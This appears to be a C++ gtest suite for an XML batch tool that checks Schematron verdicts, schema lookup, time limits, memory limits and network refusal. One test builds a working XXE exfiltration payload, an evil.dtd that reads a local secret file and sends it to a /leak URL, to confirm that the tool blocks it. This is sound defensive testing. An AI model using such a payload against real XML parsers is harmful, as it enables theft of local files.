// End-to-end tests of batches that run in the Java virtual machine (a Quorri
// built without the sanitizers): Schematron verdicts in the log, what the
// documents of a transformation may name, time limits, runaway stylesheets
// and address-space limits.

#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "QuorriRun.h"
#include "tests/support/TestHttpServer.h"

namespace fs = std::filesystem;

namespace {

std::string Settings(const std::string& units, const std::string& task = "",
                     const std::string& options = "") {
  return "<batch_settings><batch_units><log_document path='log.xml' format='xml'>" + task +
         "</log_document>" + options + units + "</batch_units></batch_settings>";
}

std::string SchematronUnit(const fs::path& folder, const std::string& schema) {
  return "<batch_unit type='validation' validator='Schematron'><folder_settings folder='" +
         folder.string() +
         "'/><file_extensions><extension>xml</extension></file_extensions>"
         "<schematron_settings schema='" +
         schema + "'/></batch_unit>";
}

std::string XMLToJSONUnit(const fs::path& folder, const fs::path& output,
                          const std::string& stylesheet) {
  return "<batch_unit type='xml2json' output_folder='" + output.string() +
         "' overwrite='true'><folder_settings folder='" + folder.string() +
         "'/><file_extensions><extension>xml</extension></file_extensions><parameters "
         "transform-xsl='" +
         stylesheet + "'/></batch_unit>";
}

std::string TransformTask(const std::string& input, const std::string& stylesheet,
                          const std::string& output) {
  return "<task type='transformxsl'><parameters input='" + input + "' stylesheet='" + stylesheet +
         "' output='" + output + "'/></task>";
}

constexpr const char* kCopyStylesheet =
    "<xsl:stylesheet version='2.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
    "<xsl:template match='/'><xsl:copy-of select='/'/></xsl:template></xsl:stylesheet>";

// The verdict of the log's file element for `name`: "done valid".
std::string Verdict(const std::string& log, const std::string& name) {
  const std::size_t path = log.find("path=\"" + name + "\"");
  if (path == std::string::npos) return "missing";
  const std::size_t file = log.rfind("<file ", path);
  const std::string element = log.substr(file, log.find('>', file) - file);
  const auto attribute = [&](const std::string& key) {
    const std::size_t at = element.find(key + "=\"");
    if (at == std::string::npos) return std::string("?");
    const std::size_t start = at + key.size() + 2;
    return element.substr(start, element.find('"', start) - start);
  };
  return attribute("done") + " " + attribute("valid");
}

class QuorriJavaBatch : public ::testing::Test {
protected:
  QuorriResult Run() {
    return RunQuorriProgram(testsupport::QuorriPlainProgram(), {"s.xml"}, dir_.path());
  }
  std::string Log() const { return ReadWholeFile(dir_ / "log.xml"); }

  TempFolder dir_;
};

}  // namespace

// A report, a warning or a plain-text line makes a document invalid as much
// as a failed assertion; a schema the run cannot honour leaves every
// document unchecked instead of valid.
TEST_F(QuorriJavaBatch, SchematronVerdictsInTheLog) {
  const std::string iso = "<schema xmlns='http://purl.oclc.org/dsdl/schematron'>";
  struct Case {
    const char* name;
    std::string schema;
    std::string verdict;  // of doc.xml: "done valid"
    std::string logged;   // the log holds it
  };
  const Case cases[] = {
      {"nothing fires",
       iso + "<pattern><rule context='item'><assert test='@id'>no id</assert></rule></pattern>"
             "</schema>",
       "true true", "Checked against"},
      {"a report fires",
       iso + "<pattern><rule context='item'><report test='@id'>Item has an id</report></rule>"
             "</pattern></schema>",
       "true false", "Item has an id"},
      {"a warning",
       iso + "<pattern><rule context='item'><assert test='@name' flag='warning'>Item has no "
             "name</assert></rule></pattern></schema>",
       "true false", "Item has no name"},
      {"a duplicate let",
       iso + "<pattern><rule context='item'><let name='a' value='1'/><let name='a' value='2'/>"
             "</rule></pattern></schema>",
       "false false", "Duplicate let \"a\""},
      {"an extends of another pattern's rule",
       iso + "<pattern><rule abstract='true' id='base'/></pattern><pattern><rule "
             "context='item'><extends rule='base'/></rule></pattern></schema>",
       "false false", "which is not an abstract rule of the same pattern"},
      {"subordinate documents",
       iso + "<pattern documents='@href'><rule context='item'/></pattern></schema>", "false false",
       "subordinate documents are not supported"},
  };
  fs::create_directories(dir_ / "docs");
  WriteWholeFile(dir_ / "docs" / "doc.xml", "<items><item id='1'/></items>");
  WriteWholeFile(dir_ / "s.xml", Settings(SchematronUnit(dir_ / "docs", "rules.sch")));
  for (const Case& c : cases) {
    WriteWholeFile(dir_ / "rules.sch", c.schema);
    fs::remove(dir_ / "log.xml");
    const QuorriResult r = Run();
    const std::string log = Log();
    EXPECT_EQ(Verdict(log, (dir_ / "docs" / "doc.xml").string()), c.verdict) << c.name << "\n"
                                                                             << log << r.err;
    EXPECT_NE(log.find(c.logged), std::string::npos) << c.name << "\n" << log;
  }
}

// A unit's Schematron schema and stylesheet are taken from the settings
// file's folder, as its folders are; the folder the program starts in holds
// decoys of the same names.
TEST_F(QuorriJavaBatch, UnitSchemasAndStylesheetsAreTakenFromTheSettingsFile) {
  fs::create_directories(dir_ / "sub" / "docs");
  fs::create_directories(dir_ / "run");
  WriteWholeFile(dir_ / "sub" / "docs" / "doc.xml", "<items><item id='1'/></items>");
  // Each names its folder in what it reports or writes.
  for (const std::string folder : {"sub", "run"}) {
    WriteWholeFile(dir_ / folder / "rules.sch",
                   "<schema xmlns='http://purl.oclc.org/dsdl/schematron'><pattern><rule "
                   "context='item'><report test='@id'>rules of " +
                       folder + "</report></rule></pattern></schema>");
    WriteWholeFile(dir_ / folder / "c.xsl",
                   "<xsl:stylesheet version='2.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                   "<xsl:template match='/'><from>" +
                       folder + "</from></xsl:template></xsl:stylesheet>");
  }
  WriteWholeFile(dir_ / "sub" / "s.xml", Settings(SchematronUnit("docs", "rules.sch") +
                                                  XMLToJSONUnit("docs", "out", "c.xsl")));
  const QuorriResult r =
      RunQuorriProgram(testsupport::QuorriPlainProgram(), {"../sub/s.xml"}, dir_ / "run");
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string log = ReadWholeFile(dir_ / "sub" / "log.xml");
  EXPECT_NE(log.find("rules of sub"), std::string::npos) << log;
  EXPECT_EQ(log.find("rules of run"), std::string::npos) << log;
  EXPECT_NE(ReadWholeFile(dir_ / "sub" / "out" / "doc.json").find("sub"), std::string::npos) << log;
}

// Whatever road a document takes into the Java machine, nothing it names is
// fetched from the network, and a local file it names as an entity reaches
// only the Schematron run, which reads documents as the validator does.
TEST_F(QuorriJavaBatch, DocumentsOfTheJavaRoadsFetchNothing) {
  WriteWholeFile(dir_ / "secret.txt", "TOPSECRET");
  fs::create_directories(dir_ / "site");
  testsupport::TestHttpServer server({"--files", (dir_ / "site").string(), "--record"});
  ASSERT_TRUE(server.running());
  const std::string leak = server.Url("/leak");
  WriteWholeFile(dir_ / "site" / "evil.dtd",
                 "<!ENTITY % secret SYSTEM 'file://" + (dir_ / "secret.txt").string() +
                     "'>\n"
                     "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" +
                     leak +
                     "2?%secret;'>\">\n"
                     "%define;\n%send;\n");
  WriteWholeFile(dir_ / "copy.xsl", kCopyStylesheet);
  WriteWholeFile(dir_ / "report.sch",
                 "<schema xmlns='http://purl.oclc.org/dsdl/schematron'><pattern><rule "
                 "context='/r'><report test='true()'>Text: <value-of select='.'/></report>"
                 "</rule></pattern></schema>");
  // What each road answers besides: the task's refusal of a remote document
  // a stylesheet loads, the Schematron run's refusal of a remote entity or
  // DTD, and its reading of a local entity (as the validator reads it).
  struct Document {
    const char* name;
    std::string text;
    bool taskRefuses;
    bool schematronRefuses;
    bool schematronReadsSecret;
  };
  const Document documents[] = {
      {"local entity",
       "<!DOCTYPE r [<!ENTITY x SYSTEM 'file://" + (dir_ / "secret.txt").string() +
           "'>]><r>&x;</r>",
       false, false, true},
      {"entity from a URL", "<!DOCTYPE r [<!ENTITY x SYSTEM '" + leak + "1'>]><r>&x;</r>", false,
       true, false},
      {"remote DTD sending a local file",
       "<!DOCTYPE r SYSTEM '" + server.Url("/files/evil.dtd") + "'><r>x</r>", false, true, false},
      {"document() of a URL", "<?xml-stylesheet href='" + leak + "3'?><r>x</r>", true, false,
       false},
  };
  // doc() of what the document names, for the last row.
  WriteWholeFile(dir_ / "load.xsl",
                 "<xsl:stylesheet version='2.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                 "<xsl:template match='/'><r><xsl:copy-of select='/'/><xsl:copy-of select=\"doc("
                 "substring-before(substring-after(/processing-instruction(), &quot;href='&quot;),"
                 " &quot;'&quot;))\"/></r></xsl:template></xsl:stylesheet>");
  for (const Document& d : documents) {
    SCOPED_TRACE(d.name);
    fs::remove_all(dir_ / "in");
    fs::remove_all(dir_ / "json");
    fs::create_directories(dir_ / "in");
    fs::create_directories(dir_ / "json");
    WriteWholeFile(dir_ / "in" / "doc.xml", d.text);
    const std::string stylesheet =
        std::string(d.name).rfind("document()", 0) == 0 ? "load.xsl" : "copy.xsl";
    // One batch takes the document down all three roads: the Schematron
    // unit, XML to JSON with the stylesheet first, and the task.
    fs::remove(dir_ / "out.xml");
    WriteWholeFile(dir_ / "s.xml", Settings(SchematronUnit(dir_ / "in", "report.sch") +
                                                XMLToJSONUnit(dir_ / "in", dir_ / "json",
                                                              (dir_ / stylesheet).string()),
                                            TransformTask("in/doc.xml", stylesheet, "out.xml")));
    const QuorriResult r = Run();
    EXPECT_EQ(ReadWholeFile(dir_ / "out.xml").find("TOPSECRET"), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("never over the network") != std::string::npos, d.taskRefuses) << r.err;
    EXPECT_EQ(ReadWholeFile(dir_ / "json" / "doc.json").find("TOPSECRET"), std::string::npos);
    const std::string log = Log();
    // The Schematron unit's part of the log, then the conversion's, which
    // passes the engine's reason on as the task does.
    const std::size_t split = log.find("</batch_unit>");
    const std::string schematron = log.substr(0, split);
    const std::string conversion = log.substr(split);
    EXPECT_EQ(schematron.find("Text: TOPSECRET") != std::string::npos, d.schematronReadsSecret)
        << log;
    EXPECT_EQ(schematron.find("never over the network") != std::string::npos, d.schematronRefuses)
        << log;
    EXPECT_EQ(conversion.find("never over the network") != std::string::npos, d.taskRefuses) << log;
  }
  for (const std::string& request : server.Requests()) ADD_FAILURE() << request;
}

// The batch's time limit ends a stylesheet that never finishes (the limit
// leaves a stylesheet time to compile on a busy machine), and a
// stylesheet that recurses without end fails with one line; the log is
// written either way.
TEST_F(QuorriJavaBatch, RunawayStylesheetsEndWithOneLine) {
  const std::string head =
      "<xsl:stylesheet version='2.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform' "
      "xmlns:f='urn:f'>";
  WriteWholeFile(dir_ / "endless.xsl",
                 head +
                     "<xsl:template match='/'><xsl:value-of select='sum(for $i in 1 to "
                     "2000000000, $j in 1 to 2000000000 return $i * $j)'/></xsl:template>"
                     "</xsl:stylesheet>");
  // A template that calls itself last, for ever, from a count of the input:
  // only the transformation runs it.
  WriteWholeFile(dir_ / "endless-run.xsl",
                 head +
                     "<xsl:template match='/'><xsl:call-template name='loop'><xsl:with-param "
                     "name='n' select='count(//*)'/></xsl:call-template></xsl:template>"
                     "<xsl:template name='loop'><xsl:param name='n'/><xsl:call-template "
                     "name='loop'><xsl:with-param name='n' select='$n + 1'/>"
                     "</xsl:call-template></xsl:template></xsl:stylesheet>");
  WriteWholeFile(dir_ / "deep.xsl",
                 head +
                     "<xsl:function name='f:deep'><xsl:param name='n'/><xsl:sequence "
                     "select='1 + f:deep($n + 1)'/></xsl:function><xsl:template match='/'>"
                     "<xsl:value-of select='f:deep(0)'/></xsl:template></xsl:stylesheet>");
  WriteWholeFile(dir_ / "in.xml", "<r/>");
  fs::create_directories(dir_ / "docs");
  WriteWholeFile(dir_ / "docs" / "good.xml", "<a/>");
  const std::string wellFormed =
      "<batch_unit type='well_formed_check'><folder_settings folder='" + (dir_ / "docs").string() +
      "'/><file_extensions><extension>xml</extension></file_extensions></batch_unit>";
  struct Case {
    const char* stylesheet;
    const char* timeout;  // of the batch, in milliseconds
    std::string said;
  };
  const Case cases[] = {
      // The processor works out a constant sum while it compiles.
      {"endless.xsl", "6000", "was not compiled within the time limit of 6000 ms"},
      {"endless-run.xsl", "6000", "did not end within the time limit of 6000 ms and was stopped."},
      {"deep.xsl", "-1", "recursion"},
  };
  for (const Case& c : cases) {
    fs::remove(dir_ / "log.xml");
    WriteWholeFile(dir_ / "s.xml",
                   Settings(wellFormed, TransformTask("in.xml", c.stylesheet, "out.txt"),
                            std::string("<options timeout='") + c.timeout + "'/>"));
    const QuorriResult r = Run();
    EXPECT_EQ(r.status, 8) << c.stylesheet << "\n" << r.err;
    EXPECT_NE(r.err.find(c.said), std::string::npos) << c.stylesheet << "\n" << r.err;
    // One line: no Java stack trace, no exception dumped by the runtime.
    EXPECT_EQ(std::count(r.err.begin(), r.err.end(), '\n'), 3) << r.err;
    EXPECT_EQ(r.err.find("\tat "), std::string::npos) << r.err;
    EXPECT_EQ(r.err.find("Exception"), std::string::npos) << r.err;
    EXPECT_NE(Log().find("good.xml"), std::string::npos) << c.stylesheet;
    EXPECT_FALSE(fs::exists(dir_ / "out.txt")) << c.stylesheet;
  }
}

// Under a limit of the address space the machine is sized to fit; where it
// cannot fit, each unit that needs it says why and the batch goes on.
TEST_F(QuorriJavaBatch, JavaUnderAnAddressSpaceLimit) {
  fs::create_directories(dir_ / "docs");
  WriteWholeFile(dir_ / "docs" / "doc.xml", "<items><item id='1'/></items>");
  WriteWholeFile(dir_ / "rules.sch",
                 "<schema xmlns='http://purl.oclc.org/dsdl/schematron'><pattern><rule "
                 "context='item'><report test='@id'>Item has an id</report></rule></pattern>"
                 "</schema>");
  const std::string wellFormed =
      "<batch_unit type='well_formed_check'><folder_settings folder='" + (dir_ / "docs").string() +
      "'/><file_extensions><extension>xml</extension></file_extensions></batch_unit>";
  WriteWholeFile(dir_ / "s.xml", Settings(SchematronUnit(dir_ / "docs", "rules.sch") + wellFormed));
  struct Case {
    const char* limit;
    std::string logged;  // the Schematron unit's outcome in the log
  };
  const Case cases[] = {
      {"--as=3072000000", "Item has an id"},
      {"--as=2000000000", "Item has an id"},
      {"--as=700000000", "The Java virtual machine was not started"},
  };
  for (const Case& c : cases) {
    fs::remove(dir_ / "log.xml");
    const QuorriResult r =
        RunQuorriProgram(testsupport::QuorriPlainProgram(), {"s.xml"}, dir_.path(), nullptr,
                         {"/usr/bin/prlimit", c.limit, "--"});
    const std::string log = Log();
    EXPECT_EQ(r.status, 0) << c.limit << "\n" << r.err;
    EXPECT_NE(log.find(c.logged), std::string::npos) << c.limit << "\n" << log << r.err;
    // The unit that needs no Java ran after it.
    EXPECT_NE(log.find("well_formed=\"true\""), std::string::npos) << c.limit << "\n" << log;
  }
}
